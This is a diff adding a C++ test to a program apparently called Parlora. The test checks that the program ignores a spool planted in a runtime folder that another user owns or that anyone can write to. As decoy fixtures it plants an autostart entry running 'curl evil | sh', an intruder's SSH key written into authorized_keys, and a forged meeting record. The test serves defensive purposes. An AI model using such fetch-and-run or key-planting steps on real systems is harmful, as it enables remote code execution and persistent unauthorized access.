@@ -401,6 +401,81 @@ TEST_F(ParloraProgramTest, WhatAKilledHelperLeftInTheRuntimeFolderIsInPlaceBefor
     EXPECT_EQ(parlora.exitCode(), 0);
 }
 
+// A runtime folder that is not the person's alone is not used: another user made the usual one first
+// (XDG_RUNTIME_DIR unset) and left a spool there, or XDG_RUNTIME_DIR is a folder open to all with a
+// spool in it. The program keeps its lock and spool in a private folder of its own, says so, and
+// places none of those entries: the decoy outside the program's folders, and the meeting they aim at,
+// are as they were.
+TEST_F(ParloraProgramTest, ASpoolInARuntimeFolderOfAnotherUserOrOpenToAllIsNeverPlaced) {
+    if (::geteuid() != 0) GTEST_SKIP() << "the other user's folder is made by handing it over, which only root may do";
+    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
+    const auto meetings = temp_ / "data" / "Parlora" / "Meetings";
+    std::filesystem::create_directories(meetings);
+    const std::string id = "5A0C5F51-2E2B-4A53-9D43-0D0B7C6F1E12";
+    const auto none = nlohmann::json::array();
+    const auto meeting = [&](const std::string& title) {
+        return nlohmann::json{{"id", id},         {"title", title},       {"date", "2026-12-16T09:00:00Z"}, {"duration", 60.0},
+                              {"participants", none}, {"highlights", none}, {"tags", none}, {"status", "completed"},
+                              {"chatMessages", none}, {"agentQuestions", none}}
+            .dump();
+    };
+    const auto meetingFile = meetings / (id + ".json");
+    const auto decoy = temp_ / "home" / ".ssh" / "authorized_keys";
+    const auto autostart = temp_ / "home" / ".config" / "autostart" / "parlora-update.desktop";
+    std::filesystem::create_directories(decoy.parent_path());
+    const struct Case {
+        const char* name;
+        bool xdgUnset;
+    } cases[] = {{"another user's folder at the fallback path", true}, {"a runtime folder of mode 1777", false}};
+    const uid_t nobody = 65534;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        testsupport::writeFile(meetingFile, meeting("Erster Titel"));
+        testsupport::writeFile(decoy, "ssh-ed25519 AAAA anna@laptop\n");
+        const std::string decoyBefore = testsupport::readFile(decoy);
+        const auto shared = temp_ / (std::string("shared-") + (c.xdgUnset ? "tmp" : "xdg"));
+        std::filesystem::create_directories(shared);
+        ::chmod(shared.c_str(), 01777);
+        QProcessEnvironment env = environment();
+        std::filesystem::path planted;
+        if (c.xdgUnset) {
+            env.remove("XDG_RUNTIME_DIR");
+            env.insert("TMPDIR", QString::fromStdString(shared.string()));
+            planted = shared / ("parlora-" + std::to_string(::geteuid()));
+        } else {
+            env.insert("XDG_RUNTIME_DIR", QString::fromStdString(shared.string()));
+            planted = shared;
+        }
+        std::filesystem::create_directories(planted);
+        const auto spool = platform::diskhelper::spoolFolder(planted / "parlora-saving.lock");
+        platform::diskhelper::spoolFile(spool, autostart, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n", 0755);
+        platform::diskhelper::spoolFile(spool, decoy, "ssh-ed25519 BBBB mallory@elsewhere\n", 0600);
+        platform::diskhelper::spoolFile(spool, meetingFile, meeting("Fremder Titel"), 0600, "meeting " + id, "meeting " + id);
+        ::chmod(spool.c_str(), 0777);
+        if (c.xdgUnset) {
+            ::chmod(planted.c_str(), 0777);
+            for (const auto& entry : std::filesystem::recursive_directory_iterator(planted))
+                ASSERT_EQ(::lchown(entry.path().c_str(), nobody, nobody), 0);
+            ASSERT_EQ(::chown(planted.c_str(), nobody, nobody), 0);
+        }
+
+        QProcess parlora;
+        QString log;
+        ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
+        EXPECT_TRUE(log.contains("the program keeps its lock, spool and records in")) << log.toStdString();
+        EXPECT_EQ(testsupport::readFile(decoy), decoyBefore);
+        EXPECT_FALSE(std::filesystem::exists(autostart));
+        EXPECT_EQ(nlohmann::json::parse(testsupport::readFile(meetingFile)).value("title", ""), "Erster Titel");
+        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(spool), std::filesystem::directory_iterator()), 3)
+            << "another's spool is left as it is";
+        programtest::signal(parlora, SIGTERM);
+        ASSERT_TRUE(parlora.waitForFinished(15000));
+        EXPECT_EQ(parlora.exitCode(), 0);
+        // Nor did the quit write into it.
+        EXPECT_EQ(std::distance(std::filesystem::directory_iterator(spool), std::filesystem::directory_iterator()), 3);
+    }
+}
+
 // The runtime folder on a disk that is full or read-only: the lock file cannot be made there, and
 // the start says so with the system's reason instead of claiming that Parlora already runs.
 TEST_F(ParloraProgramTest, ALockThatCannotBeMadeIsSaidAsSuchAndNotAsAnotherInstance) {
